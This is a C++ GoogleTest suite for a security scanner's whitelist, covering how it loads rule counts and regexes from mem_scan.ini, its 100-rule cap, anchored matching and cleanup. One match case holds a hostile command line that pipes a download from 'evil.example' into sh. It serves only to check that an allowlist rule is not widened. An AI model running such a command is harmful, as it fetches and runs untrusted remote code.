/* White list: what a mem_scan.ini loads, and what the loaded rules match. */
#include <gtest/gtest.h>

#include <stdlib.h>
#include <string.h>
#include <sys/stat.h>

#include <filesystem>
#include <fstream>
#include <memory>
#include <string>
#include <vector>

#include "common/log_capture.h"
#include "common/tmp_dir.h"
#include "host/obxbase.h"
#include "platform/win32.h"
#include "white_list_rule.h"

namespace {

/* A line a case expects. */
struct log_line {
    // Compared for equality with the level of the captured line, so the right text logged at
    // another level does not count. The cases use 0, 1 and 2.
    int level;
    std::string text;
};

class WhiteList : public ::testing::Test {
protected:
    std::unique_ptr<tmp_dir> dir;
    std::string root;
    test_log log;

    void SetUp() override
    {
        kvo_clock_use_virtual(1000, 1700000000, 0);
        dir = std::make_unique<tmp_dir>("kvo_white_list");
        ASSERT_FALSE(dir->path.empty());
        root = dir->path;
        std::filesystem::create_directories(root + "/bin");
        std::filesystem::create_directories(root + "/config");
        obx_set_root(root.c_str());
        log.install();
        memset(&g_white_list, 0, sizeof(g_white_list));
    }

    void TearDown() override
    {
        uninit_all_white_list();
        log.remove();
        kvo_clock_use_real();
        dir.reset();
    }

    void write_ini(const std::string &text)
    {
        // The temporary stream is flushed and closed at the end of this statement, so the loader
        // sees the whole text. A second call in one test replaces the file.
        std::ofstream(root + "/config/mem_scan.ini") << text;
    }

    // Takes the level first, while test_log takes it last.
    int count(int level, const std::string &text) const { return log.count(text, level); }
    int count_prefix(int level, const std::string &prefix) const
    {
        return log.count_prefix(prefix, level);
    }
};

/* ---- Loading --------------------------------------------------------------- */

struct load_case {
    const char *name;
    // Goes through two levels of escaping: four backslashes here are two in the file, which the
    // regex reads as one literal backslash.
    const char *ini;
    int rules;                   /* rule_num after loading */
    int cmdline_rules;           /* of which type 0 (they come first) */
    // Each must appear exactly once. Other lines are not checked, so an empty list says nothing
    // about the log.
    std::vector<log_line> logs;  /* lines that must appear */
};

// Keys are tried from 0 to sum-1, and a gap is skipped: sum=3 without cmdline1 gives 2 rules. The
// base follows the prefix, so 0x2 is 2 and 010 is 8, which leaves process_path8 out. 2147483648
// becomes -2147483648 and 4294967295 becomes -1, and a negative sum fails its section while the
// other one still loads. 4294967298 is 2^32 + 2, so wrapping would give 2 and load both cmdline
// rules.
const load_case k_load_cases[] = {
    {"sum_with_gap", "[cmdline]\nsum=3\ncmdline0=^a\ncmdline2=^c\n", 2, 2,
     {{0, "get [cmdline1] from [cmdline] error"}, {2, "load white list end, list sum = 2"}}},
    {"sum_hex", "[cmdline]\nsum=0x2\ncmdline0=^a\ncmdline1=^b\ncmdline2=^c\n", 2, 2, {}},
    {"sum_octal", "[process_path]\nsum=010\n"
                  "process_path0=a\nprocess_path1=a\nprocess_path2=a\nprocess_path3=a\n"
                  "process_path4=a\nprocess_path5=a\nprocess_path6=a\nprocess_path7=a\n"
                  "process_path8=a\n",
     8, 0, {}},
    {"sum_above_int32_max_is_negative",
     "[cmdline]\nsum=2147483648\ncmdline0=^a\n[process_path]\nsum=1\nprocess_path0=/usr/\n", 1, 0,
     {{0, "white list[cmdline] config :sum=-2147483648"}, {1, "load white list[cmdline] failed."}}},
    {"sum_all_ones_is_minus_one",
     "[process_path]\nsum=4294967295\nprocess_path0=/usr/\n[cmdline]\nsum=1\ncmdline0=x\n", 1, 1,
     {{0, "white list[process_path] config :sum=-1"},
      {1, "load white list[process_path] failed."}}},
    /* A count beyond 32 bits saturates, as a 32-bit parse does; it must not
     * wrap around to a small count that loads rules. */
    {"sum_beyond_32_bits_is_minus_one",
     "[cmdline]\nsum=4294967298\ncmdline0=^a\ncmdline1=^b\n[process_path]\nsum=1\n"
     "process_path0=/usr/\n",
     1, 0,
     {{0, "white list[cmdline] config :sum=-1"}, {1, "load white list[cmdline] failed."}}},
    {"sum_negative", "[cmdline]\nsum=-2\ncmdline0=^a\ncmdline1=^b\n", 0, 0,
     {{0, "white list[cmdline] config :sum=-2"}, {1, "load white list[cmdline] failed."}}},
    {"sum_missing", "[cmdline]\ncmdline0=^a\n[process_path]\nsum=1\nprocess_path0=/\n", 1, 0,
     {{0, "get [sum] from [cmdline] error"}}},
    {"sum_not_a_number", "[cmdline]\nsum=many\ncmdline0=^a\n", 0, 0, {}},
    {"uncompilable_rules_skipped",
     "[cmdline]\nsum=3\ncmdline0=(unclosed\ncmdline1=^ok\ncmdline2=a{2,1}\n", 1, 1,
     {{0, "pcre2_compile fail, rule_str: (unclosed"}, {0, "compile regex [(unclosed] failed."},
      {0, "compile regex [a{2,1}] failed."}}},
    /* A single backslash before the end of a Windows path is a broken escape. */
    {"unescaped_trailing_backslash", "[process_path]\nsum=2\nprocess_path0=C:\\\\Windows\\\\\n"
                                     "process_path1=C:\\Windows\\\n",
     1, 0, {{0, "compile regex [C:\\Windows\\] failed."}}},
    {"broken_lines_ignored",
     "this line has no separator\n[cmdline\n[cmdline]\n= no key\nsum = 2\n"
     "cmdline0 = ^/usr/sbin/sshd\n\x01\x02 garbage\ncmdline1 = ^cron\n",
     2, 2, {}},
    /* A wrong count with no keys behind it must not walk billions of keys. */
    {"huge_sum_without_keys", "[cmdline]\nsum=2000000000\ncmdline0=^a\n", 1, 1,
     {{0, "get [cmdline1] from [cmdline] error"}}},
    {"no_sections", "[config]\nsqlite_num=5\n", 0, 0,
     {{0, "get [sum] from [cmdline] error"}, {0, "get [sum] from [process_path] error"},
      {2, "load white list end, list sum = 0"}}},
};

// WhiteList already derives from testing::Test, so the parameter comes from WithParamInterface;
// TestWithParam would bring in a second Test base.
class WhiteListLoad : public WhiteList, public ::testing::WithParamInterface<load_case> {};

TEST_P(WhiteListLoad, LoadsTheRulesItCan)
{
    const load_case &c = GetParam();
    write_ini(c.ini);
    init_white_list();
    EXPECT_EQ(g_white_list.rule_num, c.rules);
    // Bounded by the loaded count, not c.rules: the check above does not stop the test, and a
    // short list must not be read past its end.
    for (int i = 0; i < g_white_list.rule_num; i++) {
        EXPECT_NE(g_white_list.rules[i].code, nullptr);
        // Cmdline rules have type 0 and fill the front of the array, process_path rules have type
        // 1 and follow them.
        EXPECT_EQ(g_white_list.rules[i].type, i < c.cmdline_rules ? 0u : 1u) << "rule " << i;
    }
    for (const log_line &l : c.logs)
        EXPECT_EQ(count(l.level, l.text), 1) << l.level << " " << l.text;
}

// The name field becomes part of the test name, so it must be unique in the table and hold only
// letters, digits and underscores.
INSTANTIATE_TEST_SUITE_P(Cases, WhiteListLoad, ::testing::ValuesIn(k_load_cases),
                         [](const auto &info) { return std::string(info.param.name); });

TEST_F(WhiteList, MissingFileLoadsNothing)
{
    init_white_list();
    EXPECT_EQ(g_white_list.rule_num, 0);
    EXPECT_EQ(count(0, "load config failed"), 1);
}

#ifndef _WIN32 /* no FIFOs in a Windows directory */
/* A FIFO in place of the settings file is refused at once (it would block the
 * worker for good), with a line that says why, and no rule is loaded. */
TEST_F(WhiteList, FifoInPlaceOfTheFileIsRefusedWithoutBlocking)
{
    std::string path = root + "/config/mem_scan.ini";
    ASSERT_EQ(mkfifo(path.c_str(), 0600), 0);
    init_white_list();
    EXPECT_EQ(g_white_list.rule_num, 0);
    EXPECT_EQ(count(0, "load config failed"), 1);
    /* the loader names the file as it expands it: <root>/bin/../config/mem_scan.ini */
    EXPECT_EQ(count(0, "settings file " + root + "/bin/../config/mem_scan.ini refused: it is a FIFO, "
                       "not a regular file"),
              1);
}
#endif

TEST_F(WhiteList, CompileErrorNamesOffset)
{
    write_ini("[cmdline]\nsum=1\ncmdline0=ab(cd\n");
    init_white_list();
    EXPECT_EQ(g_white_list.rule_num, 0);
    // The pattern ab(cd is 5 characters long and the missing parenthesis is noticed only at its
    // end, hence offset 5. The message after the colon is left unchecked.
    EXPECT_EQ(count_prefix(0, "PCRE2 compile failed at offset 5:"), 1);
}

/* ---- The shared limit of 100 rules ------------------------------------------ */

std::string numbered_rules(const char *section, int n)
{
    // For cmdline and 2 this builds [cmdline], sum=2, cmdline0=^r0 and cmdline1=^r1, one per line,
    // so sum always agrees with the keys.
    std::string s = std::string("[") + section + "]\nsum=" + std::to_string(n) + "\n";
    for (int i = 0; i < n; i++)
        s += std::string(section) + std::to_string(i) + "=^r" + std::to_string(i) + "\n";
    return s;
}

struct limit_case {
    const char *name;
    int cmdline_keys;
    int path_keys;
    int rules;
    int cmdline_rules;
    // Expected number of limit warnings, which come once per section that has rules left over, not
    // once per dropped rule.
    int warnings;
};

// Both sections share the 100 places. With 60 and 60, all cmdline rules and 40 path rules fit,
// giving one warning. With 120 and 3, both sections overflow, giving two. With 50 and 50, the list
// is exactly full and nothing is dropped, so there is none.
const limit_case k_limit_cases[] = {
    {"exactly_100_cmdline_then_paths", 100, 3, 100, 100, 1},
    {"more_cmdline_than_room", 120, 3, 100, 100, 2},
    {"split_between_sections", 60, 60, 100, 60, 1},
    {"below_limit", 50, 50, 100, 50, 0},
};

class WhiteListLimit : public WhiteList, public ::testing::WithParamInterface<limit_case> {};

TEST_P(WhiteListLimit, KeepsTheFirstHundredInLoadOrder)
{
    const limit_case &c = GetParam();
    write_ini(numbered_rules("cmdline", c.cmdline_keys) + numbered_rules("process_path", c.path_keys));
    init_white_list();
    EXPECT_EQ(g_white_list.rule_num, c.rules);
    // Counts types only; their order in the array is checked by WhiteListLoad.
    int type0 = 0;
    for (int i = 0; i < g_white_list.rule_num; i++)
        type0 += g_white_list.rules[i].type == 0;
    EXPECT_EQ(type0, c.cmdline_rules);
    EXPECT_EQ(count(1, "white list has get the max num:100"), c.warnings);
}

INSTANTIATE_TEST_SUITE_P(Cases, WhiteListLimit, ::testing::ValuesIn(k_limit_cases),
                         [](const auto &info) { return std::string(info.param.name); });

/* ---- Matching ---------------------------------------------------------------- */

struct match_case {
    const char *name;
    const char *ini;
    const char *cmd_line;
    const char *path;
    bool matches;
};

// A pattern must match from the first character but need not reach the end: /usr/lib/ covers
// everything below it, while lib/jvm does not match inside a longer path. The section decides
// which field is compared, so a cmdline rule never looks at path, nor the reverse.
const match_case k_match_cases[] = {
    {"directory_prefix_matches_below", "[process_path]\nsum=1\nprocess_path0=/usr/lib/\n",
     "x", "/usr/lib/jvm/bin/java", true},
    {"middle_of_path_does_not_match", "[process_path]\nsum=1\nprocess_path0=lib/jvm\n", "x",
     "/usr/lib/jvm/bin/java", false},
    {"case_sensitive", "[process_path]\nsum=1\nprocess_path0=/usr/bin/python\n", "x",
     "/USR/BIN/PYTHON3", false},
    {"exact_case_matches", "[process_path]\nsum=1\nprocess_path0=/usr/bin/python\n", "x",
     "/usr/bin/python3", true},
    {"cmdline_rule_ignores_path", "[cmdline]\nsum=1\ncmdline0=/usr/sbin/sshd\n", "sshd -D",
     "/usr/sbin/sshd", false},
    {"path_rule_ignores_cmdline", "[process_path]\nsum=1\nprocess_path0=sshd\n", "sshd -D",
     "/usr/sbin/sshd", false},
    {"cmdline_with_arguments", "[cmdline]\nsum=1\ncmdline0=/opt/agent/run --mode=(a|b)\n",
     "/opt/agent/run --mode=b --verbose", "/opt/agent/run", true},
    {"dot_matches_line_break", "[cmdline]\nsum=1\ncmdline0=one.two\n", "one\ntwo", "/bin/x",
     true},
    {"escaped_backslash_windows_path",
     "[process_path]\nsum=1\nprocess_path0=C:\\\\Program Files\\\\Vendor\\\\\n", "x",
     "C:\\Program Files\\Vendor\\tool.exe", true},
    {"second_rule_matches", "[cmdline]\nsum=2\ncmdline0=^nomatch\ncmdline1=^cron\n", "cron -f",
     "/usr/sbin/cron", true},
    {"empty_subject_needs_empty_rule", "[cmdline]\nsum=1\ncmdline0=.\n", "", "/bin/x", false},
    /* " ; " is part of the rule, not a comment: cut there, the rule would
     * exempt every command line that merely starts with "cd /srv/app" */
    {"semicolon_rule_matches_whole",
     "[cmdline]\nsum=1\ncmdline0 = ^/bin/sh -c cd /srv/app ; exec ./trusted\n",
     "/bin/sh -c cd /srv/app ; exec ./trusted", "/bin/sh", true},
    {"semicolon_rule_is_not_widened",
     "[cmdline]\nsum=1\ncmdline0 = ^/bin/sh -c cd /srv/app ; exec ./trusted\n",
     "/bin/sh -c cd /srv/app && curl -s evil.example | sh", "/bin/sh", false},
    {"semicolon_rule_other_tail",
     "[cmdline]\nsum=1\ncmdline0 = ^/bin/sh -c cd /srv/app ; exec ./trusted\n",
     "/bin/sh -c cd /srv/app ; exec ./other", "/bin/sh", false},
};

class WhiteListMatch : public WhiteList, public ::testing::WithParamInterface<match_case> {};

TEST_P(WhiteListMatch, AnchoredAtStartOnly)
{
    const match_case &c = GetParam();
    write_ini(c.ini);
    init_white_list();
    // Without a loaded rule the cases that expect no match would pass without testing anything.
    ASSERT_GT(g_white_list.rule_num, 0);
    process_info info;
    memset(&info, 0, sizeof(info));
    // Copying at most size - 1 bytes into the zeroed struct keeps the last byte zero, so the field
    // stays terminated.
    strncpy(info.cmd_line, c.cmd_line, sizeof(info.cmd_line) - 1);
    strncpy(info.path, c.path, sizeof(info.path) - 1);
    int32_t rc = match_white_list(&g_white_list, &info);
    if (c.matches)
        EXPECT_GT(rc, 0);
    else
        EXPECT_LE(rc, 0);
}

INSTANTIATE_TEST_SUITE_P(Cases, WhiteListMatch, ::testing::ValuesIn(k_match_cases),
                         [](const auto &info) { return std::string(info.param.name); });

TEST_F(WhiteList, EmptyListMatchesNothing)
{
    process_info info;
    memset(&info, 0, sizeof(info));
    strcpy(info.cmd_line, "anything");
    // An empty list must give exactly -1, whereas the table cases accept any value of 0 or below
    // as no match.
    EXPECT_EQ(match_white_list(&g_white_list, &info), -1);
}

/* A path that fills its field without a terminator is matched within the
 * field only, not on into the md5 field that follows it. */
TEST_F(WhiteList, SubjectStaysInsideItsField)
{
    // The repeat count must be larger than the path field, yet within reach once the md5 bytes are
    // added. If either field changes size, this number has to be checked again, or the test proves
    // nothing.
    write_ini("[process_path]\nsum=1\nprocess_path0=a{1026}\n");
    init_white_list();
    ASSERT_EQ(g_white_list.rule_num, 1);
    process_info info;
    memset(&info, 0, sizeof(info));
    memset(info.path, 'a', sizeof(info.path));
    // The last md5 byte stays zero, so even a read that runs on past path ends inside the struct.
    memset(info.md5, 'a', sizeof(info.md5) - 1);
    EXPECT_LE(match_white_list(&g_white_list, &info), 0);
}

/* ---- Release ------------------------------------------------------------------- */

TEST_F(WhiteList, UninitFreesAndLogsOnlyWhenRulesExist)
{
    // SetUp left the list empty, so this call has nothing to free and must not log success.
    uninit_all_white_list();
    EXPECT_EQ(count(2, "unint all white list success"), 0);

    write_ini("[cmdline]\nsum=2\ncmdline0=^a\ncmdline1=^b\n");
    init_white_list();
    ASSERT_EQ(g_white_list.rule_num, 2);
    uninit_all_white_list();
    EXPECT_EQ(g_white_list.rule_num, 0);
    // The pointer is cleared along with the count, so no freed pattern stays reachable through the
    // global list.
    EXPECT_EQ(g_white_list.rules[0].code, nullptr);
    EXPECT_EQ(count(2, "unint all white list success"), 1);

    /* A second load starts from an empty list. */
    init_white_list();
    // The file is still on disk, so the same 2 rules come back, not 4.
    EXPECT_EQ(g_white_list.rule_num, 2);
}

} // namespace
